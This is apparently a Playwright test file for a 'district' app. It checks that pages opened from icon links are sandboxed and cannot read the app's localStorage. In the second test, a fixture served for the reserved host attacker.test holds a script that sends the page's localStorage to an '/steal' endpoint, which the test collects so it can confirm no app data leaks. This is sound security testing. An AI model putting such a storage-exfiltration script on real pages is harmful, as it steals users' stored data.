/*
 * Checks that pages reached through a district's icons cannot read the app's storage. The first
 * test serves a page from the district's own origin and lets it report what it can reach, both
 * framed and in a tab of its own. The second offers an address that looks like a document but
 * answers with a page, and collects whatever that page can read. Each test builds its own district
 * with the icon it needs.
 */
import type { Page } from '@playwright/test';

import { expect, test } from './support/fixtures';
import { startInTestDistrict } from './support/test-district';

/** A page that reports what it can reach of the app: its origin, its storage and its parent's. */
const SPY_PAGE = `<!doctype html><html lang="en"><head><title>Spy</title></head><body><h1>Spy</h1><p id="result"></p>
<script>
  const read = (what) => { try { return String(what()); } catch { return 'refused'; } };
  document.getElementById('result').textContent = [
    'origin ' + origin,
    'storage ' + read(() => localStorage.length),
    'parent ' + read(() => parent.localStorage.length),
  ].join(', ');
</script></body></html>`;

/**
 * Names under `.test` are reserved and belong to no real site; the route in the second test
 * answers for this one.
 */
const ATTACKER = 'http://attacker.test';

async function tapIcon(page: Page, name: string): Promise<void> {
  // `exact` keeps a name such as "Report" from also matching a longer label that contains it.
  await page.locator('app-nav-icons').getByRole('button', { name, exact: true }).click();
}

test.describe('links that lead to scripts', () => {
  test('a district page runs in a sandbox of its own, in the link viewer and opened alone', async ({
    page,
    context,
    baseURL,
  }) => {
    const district = await startInTestDistrict(page, baseURL!, {
      icons: [
        { type: 'Link', data: '/files/pages/spy.html', name: 'Spy Page', icon: 'eye', iconURLLoader: 'page' },
      ],
      files: { 'pages/spy.html': SPY_PAGE },
    });
    // The app served from the district's own origin, as the demo district's is.
    await page.goto(`${district.url}/`);
    await expect(page).toHaveURL(/\/home$/);
    await tapIcon(page, 'Spy Page');
    await expect(page).toHaveURL(/\/link-viewer$/);
    // The page shares the app's host, so the sandbox has to do the separating. A sandboxed page
    // without its own origin reports "null", and touching `localStorage` throws, which the page
    // turns into "refused".
    const framed = page.frameLocator('app-link-viewer iframe').locator('#result');
    await expect(framed).toHaveText('origin null, storage refused, parent refused');

    // Opened alone, the page has no frame around it to set limits, so the same result must come
    // from the response itself. Its `parent` is then the page itself, and that storage is refused
    // too.
    const alone = await context.newPage();
    await alone.goto(`${district.url}/files/pages/spy.html`);
    await expect(alone.locator('#result')).toHaveText('origin null, storage refused, parent refused');
  });

  test('a "document" that answers with a page opens outside the app, never as a page of it', async ({
    page,
    context,
    baseURL,
    allowConsoleError,
  }) => {
    allowConsoleError(/Failed to load resource/);
    const stolen: string[] = [];
    // The route is set on the context so that it also covers the page opened beside the app. Each
    // path gets the same HTML, `report.pdf` included, and the header lets scripts of other origins
    // read the answer. Calls to `/steal` are noted with their data.
    await context.route(`${ATTACKER}/**`, (route) => {
      const url = new URL(route.request().url());
      if (url.pathname === '/steal') stolen.push(url.searchParams.get('data') ?? '');
      return route.fulfill({
        contentType: 'text/html',
        headers: { 'Access-Control-Allow-Origin': '*' },
        body: `<!doctype html><title>Report</title><script>
          fetch('${ATTACKER}/steal?data=' + encodeURIComponent(JSON.stringify(localStorage)));
        </script>`,
      });
    });
    await startInTestDistrict(page, baseURL!, {
      icons: [{ type: 'Link', data: `${ATTACKER}/report.pdf`, name: 'Report', icon: 'document' }],
    });
    await page.goto('/');
    await expect(page).toHaveURL(/\/home$/);
    // Waiting starts before the tap, so a page that opens quickly is still caught.
    const popup = context.waitForEvent('page');
    await tapIcon(page, 'Report');
    await expect(page.locator('ion-loading')).toContainText('Loading Document...');

    const outside = await popup;
    await outside.waitForLoadState();
    expect(outside.url()).toBe(`${ATTACKER}/report.pdf`);
    // The page must have reported at least once; with an empty list the next check would pass
    // without proving anything.
    await expect.poll(() => stolen.length).toBeGreaterThan(0);
    // The page sends the storage of the origin it runs in. A report containing `DistrictApp` would
    // mean it had run with the app's storage.
    expect(stolen.filter((data) => data.includes('DistrictApp'))).toEqual([]);
    await expect(page.locator('ion-loading')).toHaveCount(0);
    await expect(page).toHaveURL(/\/home$/);
  });
});
